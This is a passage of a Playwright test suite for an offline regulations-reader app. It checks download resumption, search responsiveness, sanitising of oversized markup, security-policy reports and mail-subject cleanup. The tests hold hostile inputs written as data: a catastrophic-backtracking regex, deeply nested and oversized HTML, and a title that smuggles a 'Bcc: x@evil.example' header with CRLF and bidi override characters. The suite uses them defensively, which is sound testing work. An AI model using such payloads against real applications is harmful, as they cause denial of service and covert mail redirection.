      let ranges = 0;
      await page.route(url + PACKAGE_PATH + 'package.zip', async (route) => {
        const range = route.request().headers()['range'];
        if (route.request().method() === 'OPTIONS') return route.fulfill({ status: 204, headers: CORS });
        // A request without a range goes on to the media server. That is the path the restarted
        // download takes, so only the resumed request gets the crafted body.
        if (!range) return route.fallback();
        ranges++;
        const body = Buffer.concat([Buffer.from(published.subarray(cut)), Buffer.alloc(60_000, 7)]);
        // With an archive of 1,000 bytes cut at 400, the header would promise bytes 400-999/1000,
        // which is 600 bytes, while the body would hold 60,600.
        await route.fulfill({ status: 206, headers: { ...CORS, 'Content-Range': `bytes ${cut}-${published.length - 1}/${published.length}`, ETag: '"x"' }, body });
      });
      await page.reload();
      await expectDialog(page, 'Database Update', 'An update is available.', ['Update', 'Later']);
      await press(page, 'Update');
      await expect.poll(() => page.evaluate(() => localStorage.getItem('version')), { timeout: 20_000 }).toBe('4');
      // One ranged request means that the resume was tried once and that the new start asked for
      // the whole file.
      expect(ranges).toBe(1);
      expect(log.some((l) => /the kept bytes are dropped and the download starts over/.test(l))).toBe(true);
      // The stored archive has exactly the published length, so none of the 60,000 surplus bytes
      // was kept.
      expect((await storedBytes(page, 'package.zip'))?.length).toBe(published.length);
      await expect.poll(() => browseText(page)).toContain(V2_ENTRY);
    });

    test.describe('measured', () => {
      test('a phrase that is quadratic over a 1.2 MB section: the scan ends, no task over 100 ms', async ({ page }) => {
        await openShell(page, shell);
        // 170,000 repeats of seven characters are about 1.19 MB. The full stop after them keeps
        // the run of words from reaching the end of the text, so the first half of the phrase
        // below can try again and again here without a match.
        await writeStored(page, 'package/data/401.txt', '<a name="SectionNumber:4.1"></a><p>' + 'safety '.repeat(170_000) + '.</p>');
        // Started after the section is written, so that storing it is not part of the measurement.
        const longest = await watchLongTasks(page);
        await page.locator('#reg-search').fill('(\\w+\\s?)+$|safety');
        await page.locator('#search-content .standard-field button').tap();
        // The spinner must first be seen on. Waiting only for off could pass before the scan has
        // begun.
        await expect(page.locator('.search-spinner')).toHaveClass(/\bon\b/);
        await expect(page.locator('.search-spinner')).toHaveClass(/\boff\b/, { timeout: 60_000 });
        await expect(page.locator('#search-result .top h2 span')).toHaveText(/^Results for: /);
        expect(await longest(), 'the longest task, in ms').toBeLessThan(100);
      });

      // The Part goes in a slice at a time, each section sanitised on its own and cut at 10,000
      // elements, so no task of its opening reaches 200 ms.
      test('hostile sizes: a 1 MB attribute, 1.2 MB of text, 20,000 nested elements, 100,000 spans and a 2 MB title are cut at reading, and open in tasks under 200 ms', async ({ page }, testInfo) => {
        await openShell(page, shell);
        // 2,097,152 letters after the real name of the Part. The opened Part is recorded in
        // History, so a title that was not cut would be stored there at full length.
        await writeStored(page, 'package/data/titles000004.txt', JSON.stringify({ regulation: { '32': 'Welding ' + 'w'.repeat(2 * 1024 * 1024) } }));
        // Ten times the 10,000 elements at which a section is cut, and the count of spans at the
        // end of the test holds to that limit.
        await writeStored(page, 'package/data/3200.txt', '<a name="SectionNumber:32.0"></a><p>Many spans.</p>' + '<span>s </span>'.repeat(100_000));
        // Two sizes in one section: an attribute of 1,048,576 characters and a paragraph of 90,000
        // times 14, about 1.26 MB of text. The attribute has to go, while its paragraph's words
        // stay.
        await writeStored(page, 'package/data/3201.txt', '<a name="SectionNumber:32.1"></a><p title="' + 'a'.repeat(1024 * 1024) + '">long attribute</p><p>' + 'words of text '.repeat(90_000) + '</p>');
        await writeStored(page, 'package/data/3202.txt', '<a name="SectionNumber:32.9"></a><p>Hostile section.</p>' + '<div>'.repeat(20_000) + 'deep' + '</div>'.repeat(20_000));
        await page.reload();
        await waitReady(page);
        await page.locator('#list-tab').tap();
        // Follows the reload, which would discard the observer, and the Browse screen, so that
        // only the opening of the Part is measured.
        const longest = await watchLongTasks(page);
        // Megabytes of markup open slowly on a busy machine: its state is waited for, not a time.
        await openPart32(page, 30_000);
        // Read before the checks below: each of them reads the page's whole text, a task of its own.
        const task = Math.round(await longest());
        // Keeps the measured number with the result, so it can be read for a run that passes as
        // well.
        testInfo.annotations.push({ type: 'longest task (ms)', description: String(task) });
        expect(task, 'the longest task opening the Part (ms)').toBeLessThan(200);
        await expect(page.locator('#html-holder')).toContainText('long attribute');
        await expect(page.locator('#html-holder')).toContainText('Hostile section.');
        await expect(page.locator('#html-holder')).toContainText('Many spans.');
        // The title is cut at reading: History keeps it short.
        expect(JSON.stringify(await storedRecord(page, 'history000005')).length).toBeLessThan(5000);
        await expect(page.locator('#html-holder p[title]')).toHaveCount(0);
        // Of the 20,000 nested elements at most 256 may remain. Elements with the class
        // large-section are left out of the count.
        expect(await page.locator('#html-holder div:not(.large-section)').evaluateAll((divs) => divs.length)).toBeLessThanOrEqual(256);
        // the content's own spans (the page's headings hold the app's too)
        expect(await page.locator('#html-holder span').evaluateAll((spans) => spans.filter((s) => s.textContent === 's ').length)).toBeLessThanOrEqual(10_000);
      });
    });

    test('no policy report through install, Browse, a Part, a search, find and What Changed', async ({ page }) => {
      // An init script is in place before the page's own scripts, so violations during start-up
      // are recorded too.
      await page.addInitScript(() => {
        const w = window as unknown as { __reports: string[] };
        w.__reports = [];
        document.addEventListener('securitypolicyviolation', (e) => w.__reports.push(`${e.violatedDirective} ${e.blockedURI} ${e.sample}`));
      });
      const reports = (): Promise<string[]> => page.evaluate(() => (window as unknown as { __reports: string[] }).__reports);
      // The first launch installs the package from the media server.
      await openShell(page, shell, { content: false, mediaSession: session() });
      await expectDialog(page, 'Database Update', 'An update is available.', ['Update', 'Later']);
      await press(page, 'Update');
      await expect.poll(() => page.evaluate(() => localStorage.getItem('version')), { timeout: 20_000 }).toBe('3.9');
      await waitReady(page);
      // Browse, and a Part from it.
      await page.locator('#list-tab').tap();
      const box = page.locator('#list-content .list').filter({ has: page.locator('.top h2', { hasText: 'Regulations' }) });
      if (await box.evaluate((el) => el.className.includes('collapsed'))) await box.locator('.top h2').tap();
      await box.locator('.item', { hasText: 'Part 4 - ' }).first().tap();
      await pageShown(page);
      // Find in it.
      await page.locator('.navigation .find-button').tap();
      // Typed key by key, so the field gets its input events as from a keyboard.
      await page.locator('#find-field').pressSequentially('must');
      await expect(page.locator('.find-count')).toHaveText(/^1 of \d+$/);
      await page.locator('.find-close').tap();
      // A search, and a result opened with its words marked.
      await page.locator('#search-tab').tap();
      await page.locator('#search-content #reg-search').fill('ladder');
      await page.locator('#search-content #reg-search').press('Enter');
      await expect(page.locator('#search-result .body .item').first()).toBeVisible({ timeout: 15_000 });
      await page.locator('#search-result .body .item').first().tap();
      await pageShown(page);
      // What Changed.
      await page.locator('#settings-tab').tap();
      await page.locator('#settings-content .item.changes').tap();
      await expect(page.locator('#changes-content')).toBeVisible();
      // Asked once at the end, because the list gathers whatever the steps before it caused.
      expect(await reports()).toEqual([]);
    });

    test('titles with line breaks and bidi controls: the mail subject is one line, History reads as written', async ({ page }) => {
      await openShell(page, shell);
      // JSON.stringify writes the line break as an escape, so the file stays valid JSON and the
      // real characters appear once the app has parsed it.
      await writeStored(page, 'package/data/titles000004.txt', JSON.stringify({ regulation: { '32': 'Welding\r\nBcc: x@evil.example \u202eReversed\u202c' } }));
      await page.reload();
      await waitReady(page);
      await openPart32(page);
      const href = (await page.locator('#mail-button').getAttribute('data-href')) ?? '';
      // Takes the text up to the first & and decodes both forms of escape: %0D becomes a carriage
      // return and %u202E the override character. Without decoding, an encoded line break would
      // pass the check below unseen.
      const subject = href.replace(/^mailto:\?subject=/, '').split('&')[0].replace(/%u([0-9A-Fa-f]{4})|%([0-9A-Fa-f]{2})/g, (_m, u?: string, x?: string) => String.fromCharCode(parseInt((u ?? x)!, 16)));
      // The carriage return and line feed together become one space, and the direction controls
      // disappear with nothing in their place.
      expect(subject).toContain('Welding Bcc: x@evil.example Reversed');
      expect(subject).not.toMatch(/[\r\n\u202a-\u202e]/);
      // In JSON text a line break shows as a backslash and a letter, while a direction control
      // stays as it is, so the pattern below looks for the escaped forms and for the raw
      // character.
      const history = JSON.stringify(await storedRecord(page, 'history000005'));
      expect(history).toContain('Welding Bcc: x@evil.example Reversed');
      expect(history).not.toMatch(/\\r|\\n|\\u202e|\u202e/);
      await page.locator('#history-tab').tap();
      await expect(page.locator('#history-content')).toContainText('Welding Bcc: x@evil.example Reversed');
    });
  });
}
